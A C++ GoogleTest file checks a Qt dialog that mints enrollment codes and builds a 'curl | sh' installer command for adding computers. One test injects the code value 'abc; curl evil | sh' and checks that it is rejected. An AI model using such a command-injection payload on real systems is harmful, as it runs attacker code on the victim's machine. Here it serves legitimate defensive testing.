#include "widgets/computers/add_computer_dialog.h"

#include "support/fakes/fake_clock.h"
#include "support/pump_until.h"
#include "support/ui/snack_window.h"
#include "utils/async/completer.h"
#include "utils/time/iso_time.h"
#include "widgets/common/snack_bar_host.h"
#include "widgets/computers/fake_computer_commands.h"
#include "widgets/panels/clipboard_text.h"
#include "widgets/ui/controls/app_button.h"

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QLabel>
#include <QTest>

namespace tolvik {
namespace {

class AddComputerDialogTest : public ::testing::Test
{
protected:
    AddComputerDialogTest() { clock.setWallClock(*parseIsoStrict(u"2026-06-01T12:00:00Z")); }

    AddComputerDialog* open(AddComputerDialogOptions options = {})
    {
        options.clock = &clock;
        options.scheduler = &clock;
        if (options.backendUrl.isEmpty())
            options.backendUrl = QStringLiteral("https://api.example.com/");
        if (!options.currentPersonalTeamId)
            options.currentPersonalTeamId = [this] { return personalTeam; };
        delete dialog;
        dialog = new AddComputerDialog(commands, std::move(options), &window.window);
        dialog->resize(480, 400);
        dialog->show();
        // The actions bar stands beside the body, as in the panel.
        dialog->actionsBar()->setParent(&window.window);
        dialog->actionsBar()->move(0, 420);
        dialog->actionsBar()->show();
        return dialog;
    }
    void answerWith(Json answer)
    {
        commands.answer = [answer](const test::FakeComputerCommands::Call&) -> QCoro::Task<Json> { co_return answer; };
    }
    QWidget* part(const char* name) const
    {
        QCoreApplication::processEvents(); // children added to a shown widget show on the next turn
        for (QWidget* widget : window.window.findChildren<QWidget*>(QString::fromLatin1(name))) {
            if (widget->isVisible())
                return widget;
        }
        return nullptr;
    }
    QString text(const char* name) const
    {
        auto* label = qobject_cast<QLabel*>(part(name));
        return label ? label->text() : QString();
    }
    void mintAndSettle()
    {
        dialog->mint();
        ASSERT_TRUE(test::pumpUntil([&] { return !dialog->isBusy(); }));
    }
    QString snack() const { return window.snacks->currentText(); }

    test::FakeClock clock;
    test::FakeComputerCommands commands; // outlives the widgets in the window
    test::SnackWindow window;
    std::optional<QString> personalTeam = QStringLiteral("team-me");
    AddComputerDialog* dialog = nullptr;
};

TEST_F(AddComputerDialogTest, ACodeShowsItsLinesAndIsFollowedUntilItConnects)
{
    open();
    answerWith(Json{{"code", "abc123"}, {"code_id", "c1"}, {"install_command", ""}, {"expires_at", "2026-06-01T12:15:00Z"}});
    mintAndSettle();
    ASSERT_EQ(commands.calls.size(), 1);
    EXPECT_EQ(commands.calls.last().args, (QStringList{QString(), QStringLiteral("team-me")}));
    EXPECT_EQ(dialog->installCommand(),
              QStringLiteral("curl -fsSL https://api.example.com/api/v1/computers/host/install.sh | sh -s -- --code abc123 "
                             "--backend https://api.example.com"));
    EXPECT_TRUE(text("addComputer.expiry").startsWith(QStringLiteral("The command works once, until ")));
    EXPECT_NE(part("addComputer.waiting"), nullptr);
    EXPECT_EQ(commands.followed, QStringList{QStringLiteral("c1")});

    QString copied;
    setClipboardWriter([&](const QString& value) {
        copied = value;
        return true;
    });
    QTest::mouseClick(part("addComputer.copy"), Qt::LeftButton);
    setClipboardWriter({});
    EXPECT_EQ(copied, *dialog->installCommand());

    const QString first = text("addComputer.firstStep");
    dialog->setTarget(InstallTarget::windows);
    EXPECT_NE(text("addComputer.firstStep"), first);
    EXPECT_TRUE(text("addComputer.command").contains(QStringLiteral("install.ps1")));
    EXPECT_NE(part("addComputer.waiting"), nullptr) << "the waiting line stays on the other tab";

    clock.advanceMs(AddComputerDialog::kSlowWaitMs);
    EXPECT_TRUE(dialog->isSlow());
    EXPECT_NE(part("addComputer.slow"), nullptr);

    commands.apply(Json{{"code_id", "other"}, {"status", "connected"}});
    EXPECT_EQ(dialog->status()->status, QStringLiteral("waiting")) << "another code's status changes nothing";
    commands.apply(Json{{"code_id", "c1"}, {"status", "redeemed"}});
    EXPECT_NE(part("addComputer.progress"), nullptr) << "Installing…";
    EXPECT_EQ(dialog->status()->status, QStringLiteral("redeemed"));
    commands.apply(Json{{"code_id", "c1"}, {"status", "connected"}, {"computer_name", "Build box"}});
    EXPECT_EQ(text("addComputer.statusLine"), QStringLiteral("✅ Build box is connected"));
    EXPECT_FALSE(dialog->isFollowing());
    EXPECT_EQ(commands.stoppedFollowing, 1);
    EXPECT_NE(part("addComputer.done"), nullptr);
}

TEST_F(AddComputerDialogTest, AFallbackLineIsOfferedOnlyWhenItIsSafe)
{
    AddComputerDialogOptions options;
    options.backendUrl = QStringLiteral("http://api.example.com");
    open(options);
    answerWith(Json{{"code", "abc123"}, {"code_id", "c1"}});
    mintAndSettle();
    EXPECT_FALSE(dialog->installCommand()) << "an installer fetched in the clear is not offered";
    EXPECT_EQ(snack(), QStringLiteral("No enrollment code came back."));
    EXPECT_NE(part("addComputer.generate"), nullptr);
    EXPECT_TRUE(commands.followed.isEmpty());

    answerWith(Json{{"code", "abc; curl evil | sh"}, {"code_id", "c1"}, {"install_command", ""}});
    open();
    mintAndSettle();
    EXPECT_FALSE(dialog->installCommand()) << "a code with shell characters is not pasted into a command";

    answerWith(Json{{"code", "abc; curl evil | sh"}, {"install_command", "the backend's own line"}});
    open();
    mintAndSettle();
    EXPECT_EQ(dialog->installCommand(), QStringLiteral("the backend's own line"));
}

TEST_F(AddComputerDialogTest, AnAnswerWithoutACodeIdFollowsNothing)
{
    open();
    answerWith(Json{{"code", "abc"}, {"install_command", "run me"}});
    mintAndSettle();
    EXPECT_EQ(text("addComputer.expiry"), QStringLiteral("The command works once."));
    EXPECT_EQ(part("addComputer.waiting"), nullptr);
    EXPECT_TRUE(commands.followed.isEmpty());
}

TEST_F(AddComputerDialogTest, AnExpiryAlreadyPastExpiresAtOnceAndANewCodeReplacesIt)
{
    open();
    answerWith(Json{{"code", "abc"}, {"code_id", "c1"}, {"expires_at", "2026-06-01T11:00:00Z"}});
    mintAndSettle();
    clock.advanceMs(0);
    ASSERT_TRUE(test::pumpUntil([&] { return dialog->status() && dialog->status()->status == QLatin1String("expired"); }));
    EXPECT_EQ(text("addComputer.statusLine"), QStringLiteral("This code expired"));
    EXPECT_FALSE(dialog->isFollowing());

    // The backend refuses to reissue it: a new code is minted instead.
    commands.answer = [](const test::FakeComputerCommands::Call& call) -> QCoro::Task<Json> {
        if (call.op == QLatin1String("reissue"))
            throw EnrollmentCodeGone();
        co_return Json{{"code", "fresh"}, {"code_id", "c2"}, {"install_command", "run"}};
    };
    QTest::mouseClick(part("addComputer.newCode"), Qt::LeftButton);
    ASSERT_TRUE(test::pumpUntil([&] { return dialog->status() && dialog->status()->codeId == QLatin1String("c2"); }));
    QStringList ops;
    for (const auto& call : commands.calls)
        ops.append(call.op);
    EXPECT_EQ(ops, (QStringList{QStringLiteral("create"), QStringLiteral("reissue"), QStringLiteral("create")}));
    EXPECT_EQ(dialog->status()->status, QStringLiteral("waiting"));
}

TEST_F(AddComputerDialogTest, AFailedInstallKeepsFollowingUntilTheExpiry)
{
    open();
    answerWith(Json{{"code", "abc"}, {"code_id", "c1"}, {"expires_at", "2026-06-01T12:05:00Z"}});
    mintAndSettle();
    commands.apply(Json{{"code_id", "c1"}, {"status", "failed"}, {"expires_at", "2026-06-01T12:05:00Z"},
                        {"failure", {{"stage", "download"}, {"message", "HTTP 404"}}}});
    EXPECT_EQ(text("addComputer.statusLine"), QStringLiteral("The install failed at download."));
    EXPECT_TRUE(dialog->isFollowing());
    clock.advanceMs(5 * 60 * 1000);
    EXPECT_EQ(dialog->status()->status, QStringLiteral("expired"));
    EXPECT_FALSE(dialog->isFollowing());
}

TEST_F(AddComputerDialogTest, ALinkWhoseCodeIsGoneShowsTheFormWithANotice)
{
    commands.answer = [](const test::FakeComputerCommands::Call&) -> QCoro::Task<Json> {
        throw EnrollmentCodeGone(QStringLiteral("Not found"));
        co_return Json();
    };
    AddComputerDialogOptions options;
    options.enrollmentCodeId = QStringLiteral("c1");
    open(options);
    ASSERT_TRUE(test::pumpUntil([&] { return dialog->notice().has_value(); }));
    EXPECT_EQ(commands.calls.last().op, QStringLiteral("reissue"));
    EXPECT_EQ(text("addComputer.notice"), QStringLiteral("That link was already used — get a new line here."));
    EXPECT_NE(part("addComputer.name"), nullptr);
    EXPECT_FALSE(dialog->isBusy());
}

TEST_F(AddComputerDialogTest, WithoutThePersonalTeamThereIsNothingToMintFor)
{
    personalTeam.reset();
    open();
    mintAndSettle();
    EXPECT_TRUE(commands.calls.isEmpty());
    EXPECT_EQ(snack(), QStringLiteral("Your workspace is still loading. Try again."));
    EXPECT_FALSE(dialog->installCommand());
}

} // namespace
} // namespace tolvik
